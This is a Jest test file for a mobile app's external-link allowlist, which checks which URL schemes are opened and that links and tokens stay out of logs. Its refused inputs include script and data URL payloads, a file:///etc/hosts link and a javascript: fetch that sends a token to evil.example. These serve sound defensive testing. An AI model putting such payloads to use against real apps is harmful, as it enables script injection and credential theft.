/*
 * Checks which links may be handed to the phone and what opening does with an allowed, a refused
 * and an unopenable one. Linking.openURL is stubbed, so nothing is really opened, and the captured
 * console output is searched to show that no part of a link is logged.
 */
import { Linking } from 'react-native';

import { isOpenableExternalLink, openExternalLink } from './externalLinks';

describe('isOpenableExternalLink', () => {
  it.each([
    'https://havuni.example/stays/HVGOA/',
    'http://127.0.0.1:4530/about/',
    'HTTPS://HAVUNI.EXAMPLE/',
    'mailto:hello@havuni.example',
    'tel:+919876543210',
  ])('opens %p', (href) => {
    expect(isOpenableExternalLink(href)).toBe(true);
  });

  // The pattern is anchored, so a leading space refuses even a web link. http and https also need
  // both slashes, which 'https:evil.example' lacks.
  it.each([
    'javascript:alert(1)',
    'JavaScript:alert(1)',
    ' javascript:alert(1)',
    ' https://havuni.example/',
    'intent://scan/#Intent;scheme=zxing;end',
    'file:///etc/hosts',
    'havuni://v2-main',
    'whatsapp://send?text=hi',
    'data:text/html,<script>alert(1)</script>',
    'sms:+919876543210',
    'https:evil.example',
    '//evil.example/path',
    '/stays/HVGOA/',
    '',
  ])('refuses %p', (href) => {
    expect(isOpenableExternalLink(href)).toBe(false);
  });
});

describe('openExternalLink', () => {
  let openURL: jest.SpyInstance;
  beforeEach(() => {
    openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    jest.spyOn(console, 'log').mockImplementation(() => {});
  });
  afterEach(() => jest.restoreAllMocks());

  it('hands an allowed link to the phone as it stands', () => {
    openExternalLink('tel:+919876543210');
    expect(openURL).toHaveBeenCalledWith('tel:+919876543210');
  });

  it('never hands a script link to the phone, nor writes it to the log', () => {
    openExternalLink('javascript:fetch("https://evil.example/?t="+token)');
    expect(openURL).not.toHaveBeenCalled();
    expect(JSON.stringify(jest.mocked(console.log).mock.calls)).not.toContain('evil');
  });

  it('swallows a link no app can open, without an unhandled rejection', async () => {
    // The error message itself contains the link and its token, so logging the caught error would
    // leak both; the fixed text does not.
    openURL.mockRejectedValue(new Error('No app for https://havuni.example/?token=secret'));
    openExternalLink('https://havuni.example/?token=secret');
    // The rejection is handled only after openExternalLink has returned. Waiting for a zero timer
    // lets that handler write its line before the checks.
    await new Promise((resolve) => setTimeout(resolve, 0));
    expect(console.log).toHaveBeenCalledWith('[LINK] No app opened the link');
    expect(JSON.stringify(jest.mocked(console.log).mock.calls)).not.toContain('secret');
  });
});
